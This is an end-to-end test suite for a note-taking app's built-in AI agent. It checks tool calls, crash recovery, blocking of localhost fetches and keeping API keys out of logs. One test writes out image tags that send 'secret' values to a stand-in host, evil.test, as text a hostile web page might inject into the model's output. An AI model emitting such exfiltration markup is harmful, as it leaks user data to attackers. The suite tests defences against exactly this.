import { once } from 'node:events'
import { readFile } from 'node:fs/promises'
import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import path from 'node:path'
import { afterAll, afterEach, beforeAll, expect, test } from 'vitest'
import type { AgentTurnResult } from '#shared/agent/requests'
import { waitUntil } from '../platform/virtual-desktop/wait-until'
import { agentWindowIsShown, chooseOwnModel, startAgentUser, tellAgent } from './support/agent-user'
import type { DictatingUser } from './support/dictating-user'
import { startModelServer } from './support/model-server'
import { windowBounds } from './support/window-bounds'

let user: DictatingUser
beforeAll(async () => {
  user = await startAgentUser()
})
afterEach(() => user.backend.reset())
afterAll(() => user.leave())

const contents = (items: object[]) =>
  items.map(item => ('content' in item ? item.content : 'toolName' in item && item.toolName))

/** Resolves to the conversation in the agent's window, once it ends with this answer. */
function conversationEndingWith(answer: string) {
  return waitUntil(`the agent has said "${answer}"`, async () => {
    const page = await user.application.page('agent-window')
    const { items } = await page.evaluate(async () => {
      const { conversationId } = await nuv.agentWindowGetSnapshot()
      return nuv.agentLoadConversation(conversationId!)
    })
    return contents(items).at(-1) === answer && items
  })
}

const send = (text: string, conversationId?: string): Promise<AgentTurnResult> =>
  user.page.evaluate(request => nuv.agentSendMessage(request), { text, conversationId })

const conversations = () => path.join(user.application.userData, 'home-agent/conversations')

test('the agent writes the requested note, and the conversation shows each step', async () => {
  const note = { title: 'Meeting', content: 'At three' }
  await user.backend.set({
    agentReplies: [
      { reasoning: 'A note.', text: 'I write.', toolCalls: [{ name: 'create_note', arguments: note }] },
      { text: 'Done.' },
      { text: 'You are welcome.' },
    ],
  })
  await tellAgent(user, 'write down the meeting')
  const request = 'Write down the meeting'
  const first = [request, 'A note.', 'I write.', 'create_note', 'Done.']
  expect(contents(await conversationEndingWith('Done.'))).toEqual(first)
  await user.page.locator('::-p-text(Meeting)').wait()
  expect(await user.editor.hasFocus()).toBe(true)

  // While the agent's window has the focus, a dictation becomes a message to the agent.
  const page = await user.application.page('agent-window')
  await agentWindowIsShown(user)
  const { x, y } = await windowBounds(page)
  await user.desktop.click(x + 100, y + 10)
  await waitUntil('the window has the focus', () => page.evaluate(() => document.hasFocus()))
  await user.beginToSpeak('thank you')
  await user.finish()
  const items = await conversationEndingWith('You are welcome.')
  expect(contents(items)).toEqual([...first, 'Thank you', 'You are welcome.'])
  const { history } = await user.snapshot()
  expect(history).toEqual([])
  expect(await user.page.evaluate(() => nuv.getStorageInfo())).toMatchObject({ fileCount: 0 })
})

test('a note written by the agent is formatted, and opening it loads nothing from other servers', async () => {
  const { page, backend } = user
  // Text that a hostile web page may persuade the model to write.
  const content = `**Buy** milk\n\n![a](https://evil.test/?secret=1)\n<img src="https://evil.test/?secret=2">`
  const note = { name: 'create_note', arguments: { title: 'Harmless', content } }
  await backend.set({ agentReplies: [{ toolCalls: [note] }, { text: 'Written.' }] })
  await send('Note that')

  const asked: string[] = []
  page.on('request', request => asked.push(new URL(request.url()).host))
  await page.locator('::-p-text(Harmless)').click()
  await page.locator('[contenteditable] strong ::-p-text(Buy)').wait()
  // Loads a picture of the test's own. When it is requested, the note's pictures would have been, too.
  await page.evaluate(() => Object.assign(new Image(), { src: 'https://other.test/' }))
  await waitUntil('the other picture is asked for', () => asked.includes('other.test'))
  expect(asked).not.toContain('evil.test')
  await page.locator('::-p-aria(Back to notes)').click()
})

test('the agent can change a note while the user writes Markdown in another one', async () => {
  const { page, backend } = user
  const noteId = await page.evaluate(async () => {
    const { settings, notes } = await nuv.getSnapshot()
    await nuv.saveSettings({ ...settings, noteEditorMode: 'source' })
    await nuv.createNote()
    return notes.find(note => note.finalText.includes('Meeting'))!.sessionId
  })
  await page.locator('::-p-text(Untitled)').click()
  // An HTML comment alone makes no valid note, so this text can't be saved yet.
  await page.locator('.hv__note-source').fill('<!---->')
  const change = { name: 'update_note', arguments: { id: noteId, content: 'At four' } }
  await backend.set({ agentReplies: [{ toolCalls: [change] }, { text: 'Changed.' }] })
  await send('Make it four')
  const { notes } = await user.snapshot()
  const texts = notes.map(({ finalText }) => finalText)
  expect(texts.slice(0, 2)).toEqual(['<h1>Meeting</h1><p>At four</p>', '<h1>Untitled</h1><p></p>'])
})

test('after a crash, an interrupted turn is still there with the part that was answered', async () => {
  await user.backend.set({ agentReplies: [{ text: 'Once upon a time', hangs: true }] })
  const { conversationId } = await user.page.evaluate(() => nuv.agentCreateConversation())
  send('Tell me a story', conversationId).catch(() => {})
  const file = path.join(conversations(), `${conversationId}.json`)
  await waitUntil('the answer has begun', async () =>
    (await readFile(file, 'utf8')).includes('Once upon a time'),
  )
  await user.restartAfterCrash()
  // Signs in again, since the development build doesn't store the sign-in.
  await user.signIn()
  const { items } = await user.page.evaluate(id => nuv.agentLoadConversation(id), conversationId)
  expect(contents(items)).toEqual(['Tell me a story', 'Once upon a time'])
})

test('the agent can’t fetch anything from this computer', async () => {
  let connections = 0
  const server = createServer().on('connection', () => connections++)
  server.listen(0, '127.0.0.1')
  await once(server, 'listening')
  const { port } = server.address() as AddressInfo
  const toolCalls = ['127.0.0.1', 'localhost'].map(host => {
    const url = `http://${host}:${port}/`
    return { name: 'web_fetch', arguments: { url } }
  })
  await user.backend.set({ agentReplies: [{ toolCalls }, { text: 'It won’t let me.' }] })
  const { conversationId } = await send('Look there')
  const { items } = await user.page.evaluate(id => nuv.agentLoadConversation(id), conversationId)
  expect(items.filter(item => item.role === 'tool').map(item => item.status)).toEqual(['failed', 'failed'])
  expect(connections).toBe(0)
  server.close()
})

test('a command that the agent runs ends with its turn', async () => {
  await user.page.evaluate(async () => {
    const { settings } = await nuv.getSnapshot()
    const homeAgentPermissions = {
      ...settings.homeAgentPermissions,
      toolPolicies: { bash: 'allow' },
    } as const
    await nuv.saveSettings({ ...settings, homeAgentPermissions })
  })
  const command = `sleep ${600 + process.pid}`
  const running = () => user.desktop.run('pgrep', '-fx', command).catch(() => null)
  await user.backend.set({ agentReplies: [{ toolCalls: [{ name: 'bash', arguments: { command } }] }] })
  const { conversationId } = await user.page.evaluate(() => nuv.agentCreateConversation())
  const turn = send('Wait', conversationId)
  await waitUntil('the command runs', running)
  await user.page.evaluate(id => nuv.agentStop(id), conversationId)
  expect([(await turn).status, await running()]).toEqual(['cancelled', null])
})

test('the user’s own model answers with the right key, and no error, log or file shows the key', async () => {
  const model = await startModelServer({ key: 'sk-right-0123456789' })
  model.reply = () => ({ text: 'Hello from home' })
  const configure = async (key: string) => {
    await chooseOwnModel(user, model.url, key)
    return user.page.evaluate(() => nuv.agentModelTest())
  }
  expect(await configure('sk-wrong-0123456789')).toMatchObject({ ok: false, reason: 'unauthorized' })
  const failure = user.page.evaluate(() => new Promise(resolve => nuv.onAgentError(error => resolve(error))))
  expect(await send('Hi')).toMatchObject({ status: 'error' })
  expect(await failure).toMatchObject({ code: 'byok_unauthorized' })

  expect(await configure('sk-right-0123456789')).toMatchObject({ ok: true })
  expect(await send('Hi')).toMatchObject({ status: 'done', finalText: 'Hello from home' })
  const { userData, output } = user.application
  const seen = JSON.stringify(await failure) + output
  expect(seen).not.toMatch(/sk-(right|wrong)-0/)
  const found = user.desktop.run('grep', '-rlE', 'sk-(right|wrong)-0', userData)
  await expect(found).rejects.toMatchObject({ code: 1 })
  await model.close()
})
